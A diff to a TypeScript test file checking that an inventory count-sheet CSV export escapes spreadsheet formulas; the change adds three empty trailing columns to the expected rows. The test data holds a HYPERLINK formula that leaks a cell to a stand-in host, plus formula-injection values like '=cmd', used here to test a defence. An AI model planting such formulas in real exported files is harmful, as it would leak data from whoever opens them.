@@ -65,7 +65,7 @@ describe('countSheetCsv rows', () => {
 
 describe('countSheetCsv cells a spreadsheet could run', () => {
   const hyperlink = '=HYPERLINK("http://x.test/?leak="&A2,"Click")';
-  const named = (cell: string) => `RM-1,${cell},Raw Materials,kg,1,10,10.00`;
+  const named = (cell: string) => `RM-1,${cell},Raw Materials,kg,1,10,10.00,,,`;
   it.each<[string, Partial<ProductRecord>, string]>([
     ['=1+2', { name: '=1+2' }, named("'=1+2")],
     ['+SUM(1,2)', { name: '+SUM(1,2)' }, named(`"'+SUM(1,2)"`)],
@@ -78,25 +78,25 @@ describe('countSheetCsv cells a spreadsheet could run', () => {
     [
       'a formula in the code',
       { default_code: '=cmd' },
-      "'=cmd,Steel Rod,Raw Materials,kg,1,10,10.00",
+      "'=cmd,Steel Rod,Raw Materials,kg,1,10,10.00,,,",
     ],
     [
       'a formula in the unit',
       { uom_id: [1, '@kg'] },
-      "RM-1,Steel Rod,Raw Materials,'@kg,1,10,10.00",
+      "RM-1,Steel Rod,Raw Materials,'@kg,1,10,10.00,,,",
     ],
   ])('%s', (_name, over, line) => {
     expect(rowOf({ entered_qty: 1, ...over })).toBe(line);
   });
 
   it.each<[string, Partial<ProductRecord>, string]>([
-    ['a negative count', { entered_qty: -2 }, 'RM-1,Steel Rod,Raw Materials,kg,-2,10,-20.00'],
+    ['a negative count', { entered_qty: -2 }, 'RM-1,Steel Rod,Raw Materials,kg,-2,10,-20.00,,,'],
     [
       'a negative price',
       { entered_qty: 1, standard_price: -3 },
-      'RM-1,Steel Rod,Raw Materials,kg,1,-3,-3.00',
+      'RM-1,Steel Rod,Raw Materials,kg,1,-3,-3.00,,,',
     ],
-    ['a positive count', { entered_qty: 5 }, 'RM-1,Steel Rod,Raw Materials,kg,5,10,50.00'],
+    ['a positive count', { entered_qty: 5 }, 'RM-1,Steel Rod,Raw Materials,kg,5,10,50.00,,,'],
   ])('keeps %s a number', (_name, over, line) => {
     expect(rowOf(over)).toBe(line);
   });
